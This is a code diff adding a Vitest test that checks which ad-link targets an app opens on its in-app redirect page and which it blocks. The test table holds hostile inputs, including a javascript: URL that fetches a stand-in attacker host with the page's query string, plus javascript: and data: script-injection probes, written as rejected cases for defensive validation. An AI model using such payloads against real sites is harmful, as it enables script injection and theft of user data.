@@ -1,4 +1,5 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import { GetRouter } from '@/router/getRouter';
 import { openAdTarget } from '@/util/ads/adTarget';
 import { linkKind } from './linkSchemes';
 import { launchUrl, urlLauncher } from './urlLauncher';
@@ -52,6 +53,29 @@ describe('links from outside', () => {
   ])('an ad of another jump type with target %s is handed out as %j', async (adJumpUrl, expected) => {
     await openAdTarget({ adJumpType: 2, adJumpUrl });
     expect(handed).toEqual(expected);
+  });
+
+  it.each([
+    ['/activity/spring?from=app', true],
+    ['h5-advert-detail', true],
+    ['https://m.lantuo-travel.com/act', true],
+    ['javascript:fetch("https://evil.example/?t="+location.search)', false],
+    [' JavaScript:alert(1)', false],
+    ['data:text/html,<script>alert(1)</script>', false],
+    ['tel:10086', false],
+  ])('an in-app ad with target %s is sent to the redirect page: %s', async (adJumpUrl, opened) => {
+    const navigate = vi.spyOn(GetRouter, 'navigateTo').mockResolvedValue(null as never);
+    try {
+      await openAdTarget({ adJumpType: 1, adJumpUrl, adTitle: '春季出行季' });
+      const backUrls = navigate.mock.calls.map(([route, options]) => {
+        const params = (options as { params: { backUrl: string } }).params;
+        return [route, new URL(params.backUrl).searchParams.get('backurl')];
+      });
+      expect(backUrls).toEqual(opened ? [['/web', adJumpUrl]] : []);
+      expect(handed).toEqual([]);
+    } finally {
+      navigate.mockRestore();
+    }
   });
 
   it('never clicks a disallowed link in the app page, even with the browser opener', () => {
